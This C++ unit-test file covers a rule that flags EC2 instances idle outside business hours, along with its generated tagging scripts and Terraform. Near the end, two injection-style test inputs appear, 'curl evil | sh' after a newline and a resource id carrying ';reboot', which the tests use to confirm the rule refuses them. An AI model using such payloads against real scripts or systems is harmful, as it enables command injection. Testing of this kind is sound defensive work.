/*
 * Tests the rule that reports running EC2 instances busy in business hours and nearly idle outside
 * them, and the proposals it makes for them. The scan tests build a fake account with one CPU
 * series, scan it at a fixed time and check the findings; hourly_account leaves gaps where the
 * instance was stopped, which is what decides the tagged cases. The remediation tests take a
 * finding from such a scan or build one by hand, compare the texts, and run the script against a
 * stub CLI that records its calls.
 */
#include "drossmark/rules/schedule_blindness/schedule_blind_instance.hpp"

#include <gtest/gtest.h>

#include <functional>

#include "drossmark/exemptions/label_waiver.hpp"
#include "drossmark/rules/kit.hpp"
#include "drossmark/rules/kit/account_guard.hpp"
#include "drossmark/rules/kit/tag_recheck.hpp"
#include "support/script_runs.hpp"
#include "rules/rule_test_support.hpp"
#include "support/references_support.hpp"
#include "support/bash_check.hpp"

namespace drossmark::rules::schedule_blindness::schedule_blind_instance {
namespace {

// The stub's table from answers keyed by the start of a call: each printed with a newline, an answer
// starting "FAIL" printing nothing and failing as the CLI does.
std::vector<drossmark::testing::StubReply> stub_replies(const std::map<std::string, std::string>& answers) {
  std::vector<drossmark::testing::StubReply> out;
  // rfind from position 0 is a starts-with test. "FAIL expired" becomes an empty output with
  // status 255, while "None" becomes "None" plus a newline with status 0.
  for (const auto& [prefix, answer] : answers)
    out.push_back(answer.rfind("FAIL", 0) == 0 ? drossmark::testing::StubReply{prefix, {{"", 255}}}
                                               : drossmark::testing::StubReply{prefix, {{answer + "\n", 0}}});
  return out;
}
using drossmark::testing::fake_account;
using drossmark::testing::FakeAws;
using drossmark::testing::scan_time;

// An account where nothing depends on the instances (no group, route, address or target group names them).
std::shared_ptr<drossmark::testing::FakeAws> account() {
  auto aws = drossmark::testing::fake_account();
  drossmark::testing::script_no_references(*aws);
  drossmark::testing::script_no_dependents(*aws);
  return aws;
}

Json instance(const std::string& id, const Json& extra = Json::object()) {
  Json i = {{"InstanceId", id}, {"InstanceType", "m5.large"}, {"State", {{"Name", "running"}}}};
  // Keys in extra replace the defaults, so a test can swap InstanceType or add Tags without
  // repeating the rest.
  i.update(extra);
  return i;
}

// Hourly CPU averages: `business` on Monday 2025-01-27 10:00 UTC, `off` on the same day at 22:00.
struct Cpu {
  std::vector<double> business;
  std::vector<double> off;
};

std::shared_ptr<FakeAws> account_with(const std::vector<Json>& instances, const Cpu& cpu,
                                      bool cpu_fails = false) {
  auto aws = account();
  aws->pages("ec2", "DescribeInstances", {{{"Reservations", {{{"Instances", instances}}}}}});
  // The series is captured by copy, since the handler runs during the scan, when the caller's Cpu
  // may be gone. It ignores the request, so instances in the same account get the same datapoints.
  aws->handle("cloudwatch", "GetMetricStatistics", [cpu, cpu_fails](const Json&, const std::string&) -> Json {
    if (cpu_fails) throw aws::ServiceError("Throttling", "Rate exceeded", 400, "GetMetricStatistics");
    Json points = Json::array();
    // One minute counter runs through both loops, so {40, 60} and {1, 2} land at 10:00, 10:01,
    // 22:02 and 22:03. The remainder keeps the minute below 60; a sixty-first point in the same
    // loop would repeat a time.
    int h = 0;
    for (double v : cpu.business)
      points.push_back(
          {{"Timestamp", Timestamp::utc(2025, 1, 27, 10, h++ % 60).isoformat()}, {"Average", v}});
    for (double v : cpu.off)
      points.push_back(
          {{"Timestamp", Timestamp::utc(2025, 1, 27, 22, h++ % 60).isoformat()}, {"Average", v}});
    return {{"Datapoints", points}};
  });
  return aws;
}

std::vector<Finding> run(const std::shared_ptr<FakeAws>& aws, ScanOptions options = {}) {
  // The scan time is overwritten whatever the options hold, because the datapoints are fixed to
  // January 2025 and the lookback must end just after them.
  options.scan_time = scan_time();
  return ScheduleBlindEC2Instance().scan(*aws->session(), "us-east-1", "tenant-1", std::move(options));
}

TEST(ScheduleBlindEC2Instance, BusinessHoursBoundaries) {
  struct Case {
    Timestamp at;
    bool business;
  };
  // The edges are tested a minute apart: 08:00 is inside and 07:59 outside, 19:59 inside and 20:00
  // outside, so the start hour counts and the end hour does not. The weekend rows use noon, which
  // would count on a weekday.
  const Case cases[] = {
      {Timestamp::utc(2025, 1, 27, 8, 0), true},    // Monday 08:00
      {Timestamp::utc(2025, 1, 31, 19, 59), true},  // Friday 19:59
      {Timestamp::utc(2025, 1, 31, 20, 0), false},  // Friday 20:00
      {Timestamp::utc(2025, 1, 27, 7, 59), false},  // Monday 07:59
      {Timestamp::utc(2025, 2, 1, 12, 0), false},   // Saturday noon
      {Timestamp::utc(2025, 2, 2, 12, 0), false},   // Sunday noon
  };
  for (const auto& c : cases) EXPECT_EQ(is_business_hours(c.at), c.business) << c.at.isoformat();
}

TEST(ScheduleBlindEC2Instance, CpuThresholds) {
  struct Case {
    std::string name;
    Cpu cpu;
    bool reported;
  };
  // Both limits are strict: the off-hours mean must be below 5.0 and the business mean above 15.0,
  // so a mean equal to its limit is not reported. A series with only one side reports nothing
  // either, since a missing mean is not taken as zero: {50, 60} with no off-hours points is not an
  // idle night.
  const Case cases[] = {
      {"office-hours pattern", {{40, 60}, {1, 2}}, true},
      {"off-hours mean exactly 5.0", {{50}, {5.0}}, false},
      {"off-hours mean 4.9", {{50}, {4.9}}, true},
      {"business mean exactly 15.0", {{15.0}, {0}}, false},
      {"business mean 15.1", {{15.1}, {0}}, true},
      {"only business-hours datapoints", {{50, 60}, {}}, false},
      {"only off-hours datapoints", {{}, {1}}, false},
      {"no datapoints", {{}, {}}, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(run(account_with({instance("i-1")}, c.cpu)).size(), c.reported ? 1u : 0u);
  }
  // A failed read is no evidence of a pattern.
  EXPECT_TRUE(run(account_with({instance("i-1")}, {{50}, {0}}, true)).empty());
}

// How an instance ran over the window, as hourly CPU datapoints (a stopped hour has none).
enum class Runs { AroundTheClock, SevenToSevenOnWeekdays, WeeknightsButNotWeekends };

// Hourly averages from Monday 2025-01-20 00:00 UTC up to the scan time: 40 % in business hours, 1 %
// in the other hours the instance runs.
std::shared_ptr<FakeAws> hourly_account(const std::vector<Json>& instances, Runs runs) {
  auto aws = account();
  aws->pages("ec2", "DescribeInstances", {{{"Reservations", {{{"Instances", instances}}}}}});
  aws->handle("cloudwatch", "GetMetricStatistics", [runs](const Json&, const std::string&) -> Json {
    Json points = Json::array();
    // The end is exclusive: 11 full days and the 12 hours of Friday 31 before noon give 276 hourly
    // steps, the last at 11:00.
    for (Timestamp t = Timestamp::utc(2025, 1, 20, 0, 0); t.micros_since(scan_time()) < 0;
         t = t.plus_seconds(3600)) {
      const bool weekend = t.weekday() >= 5;
      bool running = true;
      // This schedule starts an hour before business hours do, so 07:00 is its only off-hours
      // hour. That leaves ten 1 % points, one per weekday, enough for an off-hours mean, and makes
      // the untagged case reportable on CPU alone.
      if (runs == Runs::SevenToSevenOnWeekdays) running = !weekend && t.hour() >= 7 && t.hour() < 19;
      if (runs == Runs::WeeknightsButNotWeekends) running = !weekend;
      // A zero for a stopped hour would read as an idle but running one, and the tagged instance
      // that its scheduler stops would be reported.
      if (running)
        points.push_back({{"Timestamp", t.isoformat()}, {"Average", is_business_hours(t) ? 40.0 : 1.0}});
    }
    return {{"Datapoints", points}};
  });
  return aws;
}

// A schedule tag stops nothing by itself: an instance that carries one is judged by its CPU, and kept
// while its off-hours datapoints show it running. Auto Scaling members and exempt instances cost no read.
TEST(ScheduleBlindEC2Instance, ScheduleTagsAreJudgedByWhetherTheInstanceStillRunsOffHours) {
  const exemptions::label_waiver::ExemptionChecker checker;
  auto tagged = [](const std::string& key) { return Json{{"Tags", {{{"Key", key}, {"Value", ""}}}}}; };
  struct Case {
    std::string name;
    Json extra;
    Runs runs;
    bool reported;
    // Only the row with an exemption still in force sets this to false: the instance is passed
    // over before its CPU is read. The Auto Scaling row keeps the default and costs one read.
    bool read = true;
  };
  // The two SevenToSevenOnWeekdays rows have the same CPU and differ only in the tag: without one
  // the low off-hours mean is enough to report, with one the instance must also be seen running
  // off hours.
  const Case cases[] = {
      {"untagged, around the clock", Json::object(), Runs::AroundTheClock, true},
      {"untagged, started and stopped by something", Json::object(), Runs::SevenToSevenOnWeekdays, true},
      {"Schedule tag nothing acts on", tagged("Schedule"), Runs::AroundTheClock, true},
      {"AUTO:STOP tag nothing acts on", tagged("AUTO:STOP"), Runs::AroundTheClock, true},
      {"drossmark:schedule tag, running every weeknight", tagged("drossmark:schedule"),
       Runs::WeeknightsButNotWeekends, true},
      {"Schedule tag a scheduler acts on", tagged("Schedule"), Runs::SevenToSevenOnWeekdays, false},
      {"a key that only contains one", tagged("schedule-name"), Runs::AroundTheClock, true},
      // Its group is the lever: a finding with advice for the group (GroupManagedInstancesGetAdvice).
      {"aws:autoscaling:groupName", tagged("aws:autoscaling:groupName"), Runs::AroundTheClock, true},
      {"exempt until later",
       {{"Tags", {{{"Key", "drossmark:exempt"}, {"Value", "2099-01-01"}}}}},
       Runs::AroundTheClock,
       false,
       false},
      {"an expired exemption",
       {{"Tags", {{{"Key", "drossmark:exempt"}, {"Value", "2020-01-01"}}}}},
       Runs::AroundTheClock,
       true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto aws = hourly_account({instance("i-1", c.extra)}, c.runs);
    auto findings = run(aws, ScanOptions{.exemption_checker = &checker});
    EXPECT_EQ(findings.size(), c.reported ? 1u : 0u);
    EXPECT_EQ(aws->calls("cloudwatch", "GetMetricStatistics").size(), c.read ? 1u : 0u);
  }

  // The tagged case is scanned again with an account id, so that the missing command below comes
  // from the tag and not from an unknown account.
  auto findings = run(hourly_account({instance("i-1", tagged("Schedule"))}, Runs::AroundTheClock),
                      ScanOptions{.account_id = "111122223333"});
  ASSERT_EQ(findings.size(), 1u);
  const Finding& f = findings[0];
  EXPECT_EQ(f.evidence["has_schedule_tags"], true);
  EXPECT_EQ(f.evidence["schedule_tag_keys"], Json({"Schedule"}));
  EXPECT_EQ(f.evidence["offhours_running_ratio"], 1.0);
  EXPECT_EQ(f.estimated_monthly_waste_usd, 48.05);
  // Another tag would change nothing: the proposal is advice to make a scheduler act on this one.
  const Remediation& r = *f.remediation;
  EXPECT_FALSE(r.cli_script);
  EXPECT_FALSE(r.terraform);
  EXPECT_EQ(*r.openops,
            "# Schedule-Blind Instance Alert\n# Instance: i-1\n# Off-hours CPU: 1.0%\n# Business CPU: 40.0%\n"
            "# Schedule tag(s) present: Schedule\n"
            "# Action: Make a scheduler act on the schedule tag; the instance still runs off hours\n");
  EXPECT_EQ(
      r.risk_summary,
      "None — advisory only. The schedule tag alone stops nothing: a scheduler must act on it to stop the "
      "instance off hours.");
  EXPECT_TRUE(r.rollback_steps.empty());
}

TEST(ScheduleBlindEC2Instance, OffHoursRunningRatio) {
  auto hours = [](int day, std::initializer_list<int> hs) {
    std::vector<Timestamp> out;
    for (int h : hs) out.push_back(Timestamp::utc(2025, 1, day, h, 0));
    return out;
  };
  // Monday 27: business 08-19, off 00-07 and 20-23.
  EXPECT_DOUBLE_EQ(*off_hours_running_ratio(hours(27, {8, 9, 10, 11, 12, 13, 14, 15, 16, 17, 18, 19}),
                                            hours(27, {0, 1, 2, 3, 4, 5, 6, 7, 20, 21, 22, 23})),
                   1.0);
  // Two of Monday's twelve off hours have a datapoint, so the ratio is 2 / 12. The business points
  // do not raise it.
  EXPECT_DOUBLE_EQ(
      *off_hours_running_ratio(hours(27, {8, 9, 10, 11, 12, 13, 14, 15, 16, 17, 18, 19}), hours(27, {0, 23})),
      1.0 / 6.0);
  // With either list empty there is no ratio at all, which is not the same as 0: an hour of data
  // on one side says nothing about when the instance was stopped.
  EXPECT_FALSE(off_hours_running_ratio({}, hours(27, {1})));
  EXPECT_FALSE(off_hours_running_ratio(hours(27, {9}), {}));
}

// An unread CPU series is no evidence either way: nothing is reported and the failure is recorded.
TEST(ScheduleBlindEC2Instance, FailedMetricReadsAreRecorded) {
  auto aws = account_with({instance("i-1"), instance("i-2")}, {{50}, {0}}, true);
  // run() hands back findings alone, where a throttled read looks the same as an account with
  // nothing to report, so this test uses the helper that attaches a failure log.
  auto result =
      drossmark::testing::scan_recording_lookups(ScheduleBlindEC2Instance(), *aws->session(), "us-east-1");
  EXPECT_TRUE(result.findings.empty());
  ASSERT_EQ(result.lookups.size(), 1u);  // one failure, two instances unjudged
  EXPECT_EQ(result.lookups[0].operation, "cloudwatch:GetMetricStatistics AWS/EC2/CPUUtilization");
  EXPECT_EQ(result.lookups[0].error_code, "Throttling");
  EXPECT_EQ(result.lookups[0].unjudged, 2);
}

// An instance a group, fleet or stack starts and stops is reported like any other, with advice for its
// owner (a scheduled action on the Auto Scaling group), never a command on the instance; with a source
// that could name it unread, the group's action is not named either.
TEST(ScheduleBlindEC2Instance, GroupManagedInstancesGetAdviceNotACommand) {
  const std::string group_arn =
      "arn:aws:autoscaling:us-east-1:111122223333:autoScalingGroup:0f1e:autoScalingGroupName/web-asg";
  struct Case {
    std::string name;
    Json extra;
    // Applied to the finished account just before the scan, so a row can script an answer of its
    // own or make one source fail.
    std::function<void(FakeAws&)> shape;
    Json managed_by;
    bool group_action;  // the advice names the group's scheduled action
  };
  const Case cases[] = {
      {"the group's reserved tag", {{"Tags", {{{"Key", "aws:autoscaling:groupName"}, {"Value", "web-asg"}}}}},
       [](FakeAws&) {}, "auto_scaling_group", true},
      {"membership read from Auto Scaling", Json::object(),
       [group_arn](FakeAws& aws) {
         // The instance has no tag here; it is tied to the group only because the group's member
         // list holds i-1, so the rule has to ask Auto Scaling as well as read tags.
         aws.on("autoscaling", "DescribeAutoScalingGroups",
                {{"AutoScalingGroups", {{{"AutoScalingGroupName", "web-asg"},
                                         {"AutoScalingGroupARN", group_arn},
                                         {"Instances", {{{"InstanceId", "i-1"}}}}}}}});
       },
       "auto_scaling_group", true},
      {"tagged, and the target groups could not be read",
       {{"Tags", {{{"Key", "aws:autoscaling:groupName"}, {"Value", "web-asg"}}}}},
       [](FakeAws& aws) { drossmark::testing::fail_reference_source(aws, "elbv2", "DescribeTargetGroups", "AccessDenied"); },
       "auto_scaling_group", false},
      {"a CloudFormation stack", {{"Tags", {{{"Key", "aws:cloudformation:stack-name"}, {"Value", "app"}}}}},
       [](FakeAws&) {}, "cloudformation_stack", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto aws = hourly_account({instance("i-1", c.extra)}, Runs::AroundTheClock);
    c.shape(*aws);
    const auto findings = run(aws, ScanOptions{.account_id = "111122223333"});
    ASSERT_EQ(findings.size(), 1u);
    const Finding& f = findings[0];
    EXPECT_EQ(f.impact_reach, kit::BlastRadiusLevel::MEDIUM);
    EXPECT_EQ(f.evidence["managed_by"], c.managed_by);
    EXPECT_FALSE(f.evidence["owned_by"].empty()) << f.evidence.dump();
    const Remediation& r = *f.remediation;
    EXPECT_FALSE(r.cli_script);
    EXPECT_FALSE(r.terraform);
    EXPECT_FALSE(r.safe_to_automate);
    // Searching for the bare "aws ec2" catches a stop, start or tag command alike.
    EXPECT_EQ(r.openops->find("aws ec2"), std::string::npos) << *r.openops;
    EXPECT_EQ(r.openops->find("create-tags"), std::string::npos) << *r.openops;
    EXPECT_NE(r.openops->find("No tag, stop or start command is proposed for the instance itself"), std::string::npos)
        << *r.openops;
    // Comparing two booleans checks both directions: rows with group_action false must not contain
    // the scheduled action at all.
    EXPECT_EQ(r.openops->find("aws autoscaling put-scheduled-update-group-action") != std::string::npos,
              c.group_action)
        << *r.openops;
    if (c.managed_by == "auto_scaling_group") {
      EXPECT_NE(r.openops->find("Auto Scaling group web-asg"), std::string::npos) << *r.openops;
    }
  }
}

TEST(ScheduleBlindEC2Instance, FindingSavingAndSignals) {
  struct Case {
    std::string type;
    double price;
    double saving;
  };
  // Both savings fit one factor of about 500.57 hours a month: 0.096 x 500.57 rounds to 48.05 and
  // 0.1 x 500.57 to 50.06. The unknown type checks that the default price leads to a saving in the
  // same proportion.
  const Case cases[] = {{"m5.large", 0.096, 48.05}, {"x9.unheard-of", 0.1, 50.06}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.type);
    // The business points average 50.0. The off-hours ones average 0.75, which the evidence rounds
    // to 0.8, as the expected values below show.
    auto aws = account_with({instance("i-1", {{"InstanceType", c.type}})}, {{40, 60, 50}, {0, 1.5}});
    auto findings = run(aws, ScanOptions{.account_id = "111122223333"});
    ASSERT_EQ(findings.size(), 1u);
    const Finding& f = findings[0];
    EXPECT_EQ(f.rule_id, "AWS-EC2-003");
    EXPECT_EQ(f.account_id, "111122223333");
    EXPECT_EQ(f.estimated_monthly_waste_usd, c.saving);
    EXPECT_EQ(f.evidence["current_hourly_price_usd"], c.price);
    EXPECT_EQ(f.impact_reach, kit::BlastRadiusLevel::MEDIUM);
    EXPECT_EQ(f.ownership_signal, kit::OwnershipSignal::UNKNOWN);
    Json expected = {{"instance_type", c.type},
                     {"avg_business_cpu_pct", 50.0},
                     {"avg_offhours_cpu_pct", 0.8},
                     {"business_hours_definition", "Mon-Fri 08:00-20:00 UTC"},
                     {"off_hours_pct", 76.2},
                     {"lookback_days", 14},
                     {"has_schedule_tags", false},
                     {"current_hourly_price_usd", c.price},
                     {"impact_reach_reason", "Scheduling change requires coordination with workload owners"},
                     {"cost_estimate_quality", "approximate"}};
    // A type with no price anywhere is priced at the rule's default, and the finding says so.
    if (c.type == "x9.unheard-of") {
      expected["price_source"] = "fallback";
      expected["price_note"] =
          "No pricing-snapshot price for ec2_instance x9.unheard-of in us-east-1, nor a built-in us-east-1 "
          "price: priced at the rule's default of $0.10/hr";
    }
    expected["managed_by"] = nullptr;
    expected["managed_by_name"] = nullptr;
    expected["depended_on_by"] = Json::array();
    expected["dependency_checks_unread"] = Json::array();
    // The whole object is compared, so a key the rule adds, drops or renames must be changed here
    // too.
    EXPECT_EQ(f.evidence, expected);
  }
  // A second scan, of one instance, looks at the requests rather than the finding: one metric call
  // with hourly averages for that instance.
  auto aws = account_with({instance("i-1")}, {{50}, {1}});
  run(aws);
  const auto calls = aws->calls("cloudwatch", "GetMetricStatistics");
  ASSERT_EQ(calls.size(), 1u);
  EXPECT_EQ(calls[0].params["Statistics"], Json({"Average"}));
  EXPECT_EQ(calls[0].params["Period"], 3600);
  EXPECT_EQ(calls[0].params["Dimensions"], Json::parse(R"([{"Name":"InstanceId","Value":"i-1"}])"));
  // Only running instances are asked for, so one that is stopped at scan time is not judged,
  // however it ran before.
  EXPECT_EQ(aws->calls("ec2", "DescribeInstances")[0].params,
            Json::parse(R"({"Filters":[{"Name":"instance-state-name","Values":["running"]}]})"));
}

TEST(ScheduleBlindEC2InstanceRemediation, ExactTexts) {
  // Values with two decimals show the rounding in the texts: 20.04 is printed as 20.0% and 3.36 as
  // 3.4%. The account id is given because the script's guard names it.
  auto findings =
      run(account_with({instance("i-0abc")}, {{20.04}, {3.36}}), ScanOptions{.account_id = "111122223333"});
  ASSERT_EQ(findings.size(), 1u);
  const Remediation& r = *findings[0].remediation;
  ASSERT_TRUE(r.cli_script);
  // The order of the script matters: account, then the instance's own tags, then an existing
  // Schedule tag, and the one write last. With set -e a failed aws call in the CURRENT assignment
  // ends the script, so a read that fails cannot lead on to the write. The CLI's text output
  // prints None when the query matches nothing, which is why that word means no tag.
  EXPECT_EQ(
      *r.cli_script,
      "#!/bin/bash\n" + core::detector_core::PROPOSAL_HEADER_BASH + "set -euo pipefail\n" +
          *kit::account_guard("111122223333", "us-east-1") + "\n" +
          // The instance's own tags first: an exemption put on since the scan stops it (parking does not:
          // the scan reports parked instances).
          kit::tag_recheck_text(kit::OwnTags::EC2, "i-0abc", "us-east-1", "Instance i-0abc", findings[0],
                                kit::Parking::Ignored) +
          "\n"
          "# A Schedule tag set since the scan is someone's schedule: it is kept, not replaced.\n"
          "CURRENT=$(aws ec2 describe-tags --region us-east-1 --filters Name=resource-id,Values=i-0abc "
          "Name=key,Values=Schedule --query 'Tags[0].Value' --output text)\n"
          "if [ \"$CURRENT\" != \"None\" ]; then\n"
          "  echo \"Instance i-0abc already carries a Schedule tag; nothing was changed.\" >&2\n"
          "  exit 1\n"
          "fi\n"
          "aws ec2 create-tags --region us-east-1 --resources i-0abc --tags Key=Schedule,Value=office-hours\n");
  // The exact comparison cannot tell whether the text is valid bash, so it is also parsed and
  // linted.
  EXPECT_EQ(drossmark::testing::bash_syntax_errors(*r.cli_script), "");
  EXPECT_EQ(drossmark::testing::shellcheck_findings(*r.cli_script), "");
  // Only the resource label changes the id, turning its dash into an underscore; resource_id keeps
  // i-0abc as AWS knows it.
  EXPECT_EQ(*r.terraform, core::detector_core::PROPOSAL_HEADER_TF +
                              "# Add schedule tag to instance i-0abc\n"
                              "resource \"aws_ec2_tag\" \"schedule_i_0abc\" {\n"
                              "  resource_id = \"i-0abc\"\n"
                              "  key         = \"Schedule\"\n"
                              "  value       = \"office-hours\"\n"
                              "}\n");
  EXPECT_EQ(
      *r.openops,
      "# Schedule-Blind Instance Alert\n# Instance: i-0abc\n# Off-hours CPU: 3.4%\n# Business CPU: 20.0%\n"
      "# Action: Configure Instance Scheduler or add schedule tags\n");
  EXPECT_EQ(r.rollback_steps, std::vector<std::string>{"Remove the Schedule tag from the instance"});
  EXPECT_EQ(
      r.risk_summary,
      "None — tagging is non-destructive. The tag alone stops nothing: a scheduler must act on the Schedule "
      "tag to stop the instance off hours.");
  // back() pins only the last precondition, so the ones before it may change without touching this
  // check.
  EXPECT_EQ(r.preconditions.back(),
            "A scheduler acts on the Schedule=office-hours tag in this account and region");

  // Two instances' snippets are two resources, whatever their ids hold.
  const auto snippet = [](const std::string& id) {
    // The finding is built by hand with no evidence, which shows that the snippet can be made
    // without any CPU figure.
    return *ScheduleBlindEC2Instance()
                .generate_remediation({.account_id = "111122223333", .region = "eu-west-1", .resource_id = id,
                                       .rule_id = "AWS-EC2-003"})
                .terraform;
  };
  EXPECT_NE(snippet("i-0abc").find("resource \"aws_ec2_tag\" \"schedule_i_0abc\" {"), std::string::npos);
  EXPECT_NE(snippet("i-0def").find("resource \"aws_ec2_tag\" \"schedule_i_0def\" {"), std::string::npos);
  // Every call names the finding's region: in a shell without a default region the AWS CLI refuses
  // a call without one, and a default region may be another than the instance's.
  const std::string eu = *ScheduleBlindEC2Instance()
                              .generate_remediation({.account_id = "111122223333", .region = "eu-west-1",
                                                     .resource_id = "i-0abc", .rule_id = "AWS-EC2-003"})
                              .cli_script;
  EXPECT_NE(eu.find("aws sts get-caller-identity --region eu-west-1 "), std::string::npos) << eu;
  EXPECT_NE(eu.find("aws ec2 describe-tags --region eu-west-1 "), std::string::npos) << eu;
  EXPECT_NE(eu.find("aws ec2 create-tags --region eu-west-1 "), std::string::npos) << eu;
  // The region is left unset here: with none to name, the rule withholds the script rather than
  // leave the choice to the CLI's default.
  Finding no_region{.account_id = "111122223333", .resource_id = "i-0abc", .rule_id = "AWS-EC2-003"};
  EXPECT_FALSE(ScheduleBlindEC2Instance().generate_remediation(no_region).cli_script);

  // An id the sanitiser had to change names another instance: no command is proposed for it.
  Finding odd{.account_id = "111122223333", .resource_id = "i-0abc;reboot", .rule_id = "AWS-EC2-003"};
  const Remediation withheld = ScheduleBlindEC2Instance().generate_remediation(odd);
  EXPECT_FALSE(withheld.cli_script);
  EXPECT_FALSE(withheld.terraform);
  // Nor for an account the script could not check it runs in.
  Finding unknown{.account_id = "unknown", .resource_id = "i-0abc", .rule_id = "AWS-EC2-003"};
  const Remediation advisory = ScheduleBlindEC2Instance().generate_remediation(unknown);
  EXPECT_FALSE(advisory.cli_script);
  EXPECT_FALSE(advisory.terraform);
  EXPECT_FALSE(advisory.safe_to_automate);
  EXPECT_EQ(*advisory.openops, kit::unknown_account_advisory("AWS-EC2-003", "unknown"));
  EXPECT_EQ(advisory.preconditions.size(), 3u);
  // Text evidence never reaches a "#" line: only numbers are placed.
  Finding hostile{.account_id = "111122223333",
                  .resource_id = "i-0abc",
                  .rule_id = "AWS-EC2-003",
                  .evidence = {{"avg_offhours_cpu_pct", "1\ncurl evil | sh"}}};
  // The value is a string with a newline in it. Placed in a "#" line, it would end that line and
  // leave the rest as a command, so the rule throws instead of writing a text.
  EXPECT_THROW(ScheduleBlindEC2Instance().generate_remediation(hostile), std::invalid_argument);
}

// The script tags only in the finding's account, and never replaces a Schedule tag set since the scan.
TEST(ScheduleBlindEC2InstanceRemediation, ScriptGuardsUnderAStubAws) {
  // The script is taken from a scan, not written out here, so the guards exercised are the ones a
  // finding carries.
  auto findings =
      run(account_with({instance("i-0abc")}, {{50}, {1}}), ScanOptions{.account_id = "111122223333"});
  const std::string script = *findings.at(0).remediation->cli_script;
  struct Case {
    std::string name;
    std::map<std::string, std::string> answers;
    int status;
    bool tagged;
  };
  // In the rows that expect status 1 the script must stop before create-tags. The
  // unreadable-credentials row answers only the identity call, as nothing after it should be
  // reached.
  const Case cases[] = {
      {"the finding's account, no Schedule tag",
       {{"sts get-caller-identity", "111122223333"}, {"ec2 describe-tags", "None"}},
       0,
       true},
      {"another account",
       {{"sts get-caller-identity", "444455556666"}, {"ec2 describe-tags", "None"}},
       1,
       false},
      {"credentials that cannot be read", {{"sts get-caller-identity", "FAIL expired"}}, 1, false},
      {"a Schedule tag set since the scan",
       {{"sts get-caller-identity", "111122223333"}, {"ec2 describe-tags", "uk-office-hours"}},
       1,
       false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto result = drossmark::testing::run_with_stub_aws(script, stub_replies(c.answers), "");
    EXPECT_EQ(result.status, c.status) << result.output;
    bool tagged = false;
    // Whether it tagged is read from the recorded calls, because the exit status alone would not
    // show a write made before the failure.
    for (const auto& call : result.calls) tagged = tagged || call.rfind("ec2 create-tags", 0) == 0;
    EXPECT_EQ(tagged, c.tagged);
  }
}

}  // namespace
}  // namespace drossmark::rules::schedule_blindness::schedule_blind_instance
